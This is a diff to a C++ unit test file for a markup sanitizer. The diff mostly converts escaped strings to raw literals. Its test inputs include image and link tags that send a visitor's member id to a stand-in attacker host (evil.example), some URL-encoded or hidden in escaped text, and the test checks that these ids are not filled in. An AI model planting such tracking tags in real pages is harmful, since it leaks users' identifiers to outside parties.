@@ -79,8 +79,8 @@ TEST_F(TextMarkupTest, NothingThatRunsSurvivesAndEveryPageStaysWellFormed) {
         // Markup that is only broken, not harmful.
         "<b>unclosed <i>tags",
         "x < y & z > w <a",
-        "<p title=\"a\"b\">q</p>",
-        "<o:p>word</o:p> <a xmlns:x=\"urn:x\" x:y=\"1\">n</a>",
+        R"(<p title="a"b">q</p>)",
+        R"(<o:p>word</o:p> <a xmlns:x="urn:x" x:y="1">n</a>)",
         "\xFF\xFE bytes <b>\x01</b>",
     };
     for (const char* text : texts) {
@@ -116,9 +116,10 @@ TEST_F(TextMarkupTest, TheUsualMarkupStaysAsWritten) {
         "<p align=\"center\">段落</p><hr/>",
         "<table border=\"1\"><tr><td>1</td><td>2</td></tr></table>",
         "<font color=\"red\" size=\"2\">红</font> <u>下</u> <small>小</small>",
-        "<a href=\"http://other.example/\" class=\"x\"><img src=\"http://other.example/p.gif\" "
-        "alt=\"\" /></a>",
-        "<a name=\"top\"></a><img src=\"logo.gif\" alt=\"\" />",
+        // One text, wrapped: the parentheses say that no comma is missing.
+        ("<a href=\"http://other.example/\" class=\"x\"><img src=\"http://other.example/p.gif\" "
+         "alt=\"\" /></a>"),
+        R"(<a name="top"></a><img src="logo.gif" alt="" />)",
         "<ul><li>一</li><li>二</li></ul>",
         "图文 &amp; 符号 &nbsp;",
     };
@@ -137,18 +138,18 @@ TEST_F(TextMarkupTest, CarriedValuesAreFilledOnlyIntoTheSitesOwnAddresses) {
         {"<a href=\"http://wap.example/a.asp?m=$(MEMID)\">",
          "<a href=\"http://wap.example/a.asp?m=" + m + "\">"},
         {"<input type=\"hidden\" value=\"$(MEMID)\"/>",
-         "<input type=\"hidden\" value=\"" + m + "\"/>"},
+         R"(<input type="hidden" value=")" + m + "\"/>"},
         {"<img src=\"http://evil.example/t.gif?m=$(MEMID)&amp;c=$(CoopId)\"/>",
          "<img src=\"http://evil.example/t.gif?m=&amp;c=\"/>"},
-        {"<img alt=\"\" src=\"//evil.example/t.gif?m=%24%28MEMID%29\"/>",
-         "<img alt=\"\" src=\"//evil.example/t.gif?m=\"/>"},
+        {R"(<img alt="" src="//evil.example/t.gif?m=%24%28MEMID%29"/>)",
+         R"(<img alt="" src="//evil.example/t.gif?m="/>)"},
         {"<a href=\"http://wap.example.evil/?m=$(MEMID)\">",
          "<a href=\"http://wap.example.evil/?m=\">"},
         // Markup inside a text element stands escaped in the page's XML text.
         {"<text>&lt;img src=\"http://evil.example/?m=$(MEMID)\" /&gt;$(MEMID)</text>",
          "<text>&lt;img src=\"http://evil.example/?m=\" /&gt;" + m + "</text>"},
         {"<text>&lt;a title=\"t\" href=\"/own.asp?m=$(MEMID)\"&gt;x&lt;/a&gt;</text>",
-         "<text>&lt;a title=\"t\" href=\"/own.asp?m=" + m + "\"&gt;x&lt;/a&gt;</text>"},
+         R"(<text>&lt;a title="t" href="/own.asp?m=)" + m + "\"&gt;x&lt;/a&gt;</text>"},
         // A text shows the visitor his own id; nothing follows it.
         {"<p>您的编号 \"$(MEMID)\"</p>", "<p>您的编号 \"" + m + "\"</p>"},
     };
